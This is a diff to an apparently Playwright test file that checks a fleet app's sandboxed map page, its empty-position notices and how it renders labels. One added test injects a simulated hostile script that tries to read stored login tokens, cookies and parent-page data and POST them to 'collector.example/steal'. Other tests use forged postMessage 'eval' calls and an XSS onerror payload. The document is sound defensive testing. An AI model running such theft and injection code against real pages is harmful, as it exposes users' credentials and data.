@@ -1,7 +1,11 @@
 // The truck's current position and driving track on the vehicle map page, against our stand-in
 // for the map service's script, which records what the page asks of it: the pages wait for the map
 // page before they ask the back end, the track's start and end markers and line, a track of one
-// point or none, a label shown as text, and a map page without the service's script.
+// point or none, a label shown as text, and a map page without the service's script. The map page
+// runs sandboxed: the service's script reads none of the app's storage and sends nothing away, the
+// page takes only the app's calls, and its pictures come from the service's hosts alone.
+import { readFileSync } from 'node:fs'
+import { fileURLToPath } from 'node:url'
 import type { Frame, Page } from '@playwright/test'
 import { expect, test } from './fixtures'
 
@@ -29,6 +33,16 @@ async function mapCalls(page: Page): Promise<MapCall[]> {
 }
 
 const drawn = (calls: MapCall[]) => calls.filter((call) => call.op !== 'map' && call.op !== 'centerAndZoom')
+const drawnOps = async (page: Page) => drawn(await mapCalls(page)).map((call) => call.op)
+const notice = (page: Page) => page.locator('.truck-map__notice')
+
+/** Serves the stand-in with `before` run ahead of it and `after` behind it, in the map page. */
+async function serviceWith(page: Page, { before = '', after = '' }: { before?: string; after?: string }) {
+  await page.route(MAP_SCRIPT, async (route) => {
+    const response = await route.fetch()
+    await route.fulfill({ response, body: `${before}\n${await response.text()}\n${after}` })
+  })
+}
 
 const track = (plate: string) =>
   `${TRACK}?carNum=${encodeURIComponent(plate)}&startTime=2027-01-01%2000%3A00&endTime=2027-01-01%2023%3A59`
@@ -67,14 +81,111 @@ test.describe('the truck position', () => {
     expect(app.errors).toEqual([])
   })
 
-  test('a truck without a known position draws nothing and says nothing', async ({ page, app, backend }) => {
+  test('a truck without a known position draws nothing and says "暂无定位"', async ({ page, app, backend }) => {
     await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D45119')}`, { login: true })
     await expect.poll(() => backend.requests(GPS).length).toBe(1)
-    await page.waitForTimeout(300)
+    await expect(notice(page)).toHaveText('暂无定位')
     expect(drawn(await mapCalls(page))).toEqual([])
-    // the map on its default centre, at zoom 16
+    // the map on its default centre, at zoom 16, over the stand-in's street grid
     expect((await mapCalls(page)).find((call) => call.op === 'centerAndZoom')).toMatchObject({ zoom: 16 })
+    await expect((await mapFrame(page)).locator('#mapDiv.fake-map-grid')).toBeVisible()
     await expect(page.locator('.corvana-toast__text')).toHaveCount(0)
+  })
+
+  test("the map page's scripts read none of the app's storage and send nothing away", async ({ page, app }) => {
+    const sent: string[] = []
+    await page.route('https://collector.example/**', (route) => {
+      sent.push(route.request().url())
+      return route.fulfill({ body: 'ok' })
+    })
+    // what a hostile service's script would try, from inside the map page
+    await serviceWith(page, {
+      after: `;(function () {
+        var reach = (window.__reach = {})
+        function attempt(name, read) {
+          try {
+            var value = read()
+            reach[name] = value === undefined || value === null || value === '' ? 'empty' : String(value)
+          } catch (error) {
+            reach[name] = 'blocked'
+          }
+        }
+        attempt('storage', function () { return localStorage.getItem('userInfo') })
+        attempt('session', function () { return sessionStorage.length })
+        attempt('app storage', function () { return window.parent.localStorage.getItem('userInfo') })
+        attempt('app document', function () { return window.parent.document.title })
+        attempt('cookie', function () { return document.cookie })
+        attempt('database', function () { return indexedDB.open('corvana') && 'opened' })
+        reach.sent = 'pending'
+        fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
+          function () { reach.sent = 'sent' },
+          function () { reach.sent = 'blocked' },
+        )
+      })()`,
+    })
+    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
+    expect(await page.evaluate(() => localStorage.getItem('userInfo'))).toContain('token')
+    const frame = await mapFrame(page)
+    const reach = () => frame.evaluate(() => (window as unknown as { __reach?: Record<string, string> }).__reach)
+    await expect.poll(async () => (await reach())?.sent).toBe('blocked')
+    expect(await reach()).toEqual({
+      storage: 'blocked',
+      session: 'blocked',
+      'app storage': 'blocked',
+      'app document': 'blocked',
+      cookie: 'blocked',
+      database: 'blocked',
+      sent: 'blocked',
+    })
+    expect(sent).toEqual([])
+    // the app's calls still draw
+    await expect.poll(() => drawnOps(page)).toEqual(['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay'])
+  })
+
+  test("the map page takes only the app's calls, and only of its three functions", async ({ page, app }) => {
+    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
+    const drawnFirst = ['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay']
+    await expect.poll(() => drawnOps(page)).toEqual(drawnFirst)
+    const frame = await mapFrame(page)
+    const point = [{ lnglat: '118.1 24.5', meta: { iconUrl: './img/marker.png' } }]
+    // the page's own scripts post to it: not the app
+    await frame.evaluate((list) => {
+      window.postMessage({ type: 'corvana-web-view-call', name: 'addMarkers', args: [list] }, '*')
+    }, point)
+    await page.evaluate((list) => {
+      const view = document.querySelector<HTMLIFrameElement>('iframe#tianditu')!.contentWindow!
+      view.postMessage({ type: 'corvana-web-view-call', name: 'eval', args: ['window.__evil = 1'] }, '*')
+      view.postMessage({ type: 'corvana-web-view-call', name: 'constructor', args: [] }, '*')
+      view.postMessage({ type: 'corvana-web-view-call', name: 'addMarkers', args: 'not a list' }, '*')
+      view.postMessage({ type: 'another-kind', name: 'addMarkers', args: [list] }, '*')
+      // the one call that counts, after the others
+      view.postMessage({ type: 'corvana-web-view-call', name: 'clearOverLays', args: [] }, '*')
+    }, point)
+    await expect.poll(() => drawnOps(page)).toEqual([...drawnFirst, 'clearOverLays'])
+    expect(await frame.evaluate(() => (window as unknown as { __evil?: number }).__evil)).toBeUndefined()
+  })
+
+  test("the service's pictures come from its sibling hosts and are drawn; others are not", async ({ page, app }) => {
+    const picture = readFileSync(fileURLToPath(new URL('../../src/hybrid/html/img/marker.png', import.meta.url)))
+    const asked: string[] = []
+    await page.route(/^https:\/\/[^/]+\.example\/tile\.png$/, (route) => {
+      asked.push(new URL(route.request().url()).host)
+      return route.fulfill({ contentType: 'image/png', body: picture })
+    })
+    await serviceWith(page, {
+      before: `window.__mapTiles = ['https://t0.map-tiles.example/tile.png', 'https://t0.elsewhere.example/tile.png']`,
+    })
+    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
+    const tiles = (await mapFrame(page)).locator('.fake-map-tile')
+    await expect(tiles).toHaveCount(2)
+    await expect
+      .poll(() =>
+        tiles.evaluateAll((pictures) =>
+          (pictures as HTMLImageElement[]).map((tile) => (tile.complete ? tile.naturalWidth > 0 : 'loading')),
+        ),
+      )
+      .toEqual([true, false])
+    expect(asked).toEqual(['t0.map-tiles.example'])
   })
 
   test('closing the page while it waits for the map page stops the polling', async ({ page, app, backend }) => {
@@ -143,11 +254,11 @@ test.describe('the driving track', () => {
     expect(backend.requests(GPS)).toHaveLength(0)
   })
 
-  test('a track of one point leaves the map empty', async ({ page, app, backend }) => {
+  test('a track of one point leaves the map empty and says "暂无轨迹"', async ({ page, app, backend }) => {
     await backend.reply(GPS_INFO, { code: 0, msg: 'ok', data: [{ lat: 24.48, lng: 118.09 }] })
     await app.open(track('闽D23119'), { login: true })
     await expect.poll(() => backend.requests(GPS_INFO).length).toBe(1)
-    await page.waitForTimeout(300)
+    await expect(notice(page)).toHaveText('暂无轨迹')
     expect(drawn(await mapCalls(page))).toEqual([])
     expect(backend.requests(GPS)).toHaveLength(0)
   })
@@ -166,8 +277,18 @@ test.describe('the driving track', () => {
         .poll(async () => drawn(await mapCalls(page)).map((call) => call.op))
         .toEqual(['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay'])
       expect((await mapCalls(page)).find((call) => call.op === 'marker')).toMatchObject({ iconUrl: './img/marker.png' })
+      // the fallback is not silent
+      await expect(notice(page)).toHaveText('暂无轨迹')
     })
   }
+
+  test('a day with no track of a truck with no position says "暂无轨迹" alone', async ({ page, app, backend }) => {
+    await backend.reply(GPS_INFO, { code: 0, msg: 'ok', data: [] })
+    await app.open(track('闽D45119'), { login: true })
+    await expect.poll(() => backend.requests(GPS).length).toBe(1)
+    await expect(notice(page)).toHaveText('暂无轨迹')
+    expect(drawn(await mapCalls(page))).toEqual([])
+  })
 
   test('a label that carries markup is shown as text', async ({ page, app, backend }) => {
     const label = '<img src=x onerror="window.__injected=1">出发'
@@ -182,6 +303,8 @@ test.describe('the driving track', () => {
     await app.open(track('闽D23119'), { login: true })
     const frame = await mapFrame(page)
     await expect(frame.locator('.fake-map-label')).toHaveText(label)
+    await expect(frame.locator('.fake-map-label')).toBeVisible()
+    await expect(notice(page)).toHaveCount(0)
     await expect(frame.locator('.fake-map-label img')).toHaveCount(0)
     expect(await frame.evaluate(() => (window as unknown as { __injected?: number }).__injected)).toBeUndefined()
     // the start marker is turned a quarter, about its centre
